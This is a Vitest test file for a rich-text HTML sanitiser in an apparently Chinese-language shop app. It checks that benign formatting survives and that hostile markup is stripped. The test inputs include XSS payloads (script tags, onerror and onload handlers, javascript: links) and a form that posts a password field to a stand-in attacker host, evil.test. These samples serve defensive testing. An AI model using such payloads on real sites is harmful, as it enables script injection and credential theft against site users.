import { describe, expect, it } from 'vitest';
import { sanitiseRichText } from '../src/services/richText.ts';

describe('rich-text allowlist', () => {
  it.each([
    ['a <style> block hiding the submit button', '<style>.submit-bar{display:none}</style><p>好物</p>', '<p>好物</p>'],
    [
      'a form posting to another host',
      '<form action="https://evil.test/steal" method="post"><input name="pw"><button>领取</button></form><p>说明</p>',
      '<p>说明</p>',
    ],
    [
      'an overlay covering the page',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">假页面</div>',
      '<div>假页面</div>',
    ],
    ['a transform that moves text over the page', '<p style="transform:translateY(-500px);color:red">x</p>', '<p style="color:red">x</p>'],
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['an event handler', '<img src="/media/a.png" onerror="alert(1)">', '<img src="/media/a.png" />'],
    ['a script link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['an upper-case script link', '<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a data-URL picture', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', ''],
    ['an iframe', '<iframe src="https://evil.test"></iframe><p>b</p>', '<p>b</p>'],
    ['an svg with a handler', '<svg onload="alert(1)"><circle /></svg>', ''],
    ['a video from elsewhere', '<video src="https://evil.test/v.mp4"></video>', '<video controls></video>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">', ''],
    ['a comment hiding markup', '<!--<img src=x onerror=alert(1)>--><p>c</p>', '<p>c</p>'],
  ])('removes %s', (_name, dirty, clean) => {
    expect(sanitiseRichText(dirty)).toBe(clean);
  });

  // These inputs must already be spelt the way the cleaner writes its output, such as `<img ...
  // />` and `color:#e33;font-size:14px` without spaces, or the comparison fails although nothing
  // was removed.
  it.each([
    ['text formatting', '<p><strong>粗</strong><em>斜</em><span style="color:#e33;font-size:14px">红</span></p>'],
    ['a table', '<table><tbody><tr><th colspan="2">规格</th></tr><tr><td>重量</td><td>500g</td></tr></tbody></table>'],
    ['pictures', '<p><img src="/media/demo/detail-1-1.svg" alt="详情" /><img src="https://img.vexaro.test/a.png" /></p>'],
    ['our own video', '<video src="/media/uploads/v.mp4" controls></video>'],
    ['links to our pages and outside pages', '<a href="/pages/goodsDetail/goodsDetail?id=3">看看</a><a href="https://vexaro.example/help">帮助</a>'],
  ])('keeps %s', (_name, html) => {
    expect(sanitiseRichText(html)).toBe(html);
  });

  it('is stable: cleaning clean text changes nothing', () => {
    const once = sanitiseRichText('<div style="position:absolute">x</div><p style="text-align:center">y</p><style>p{}</style>');
    expect(sanitiseRichText(once)).toBe(once);
  });
});
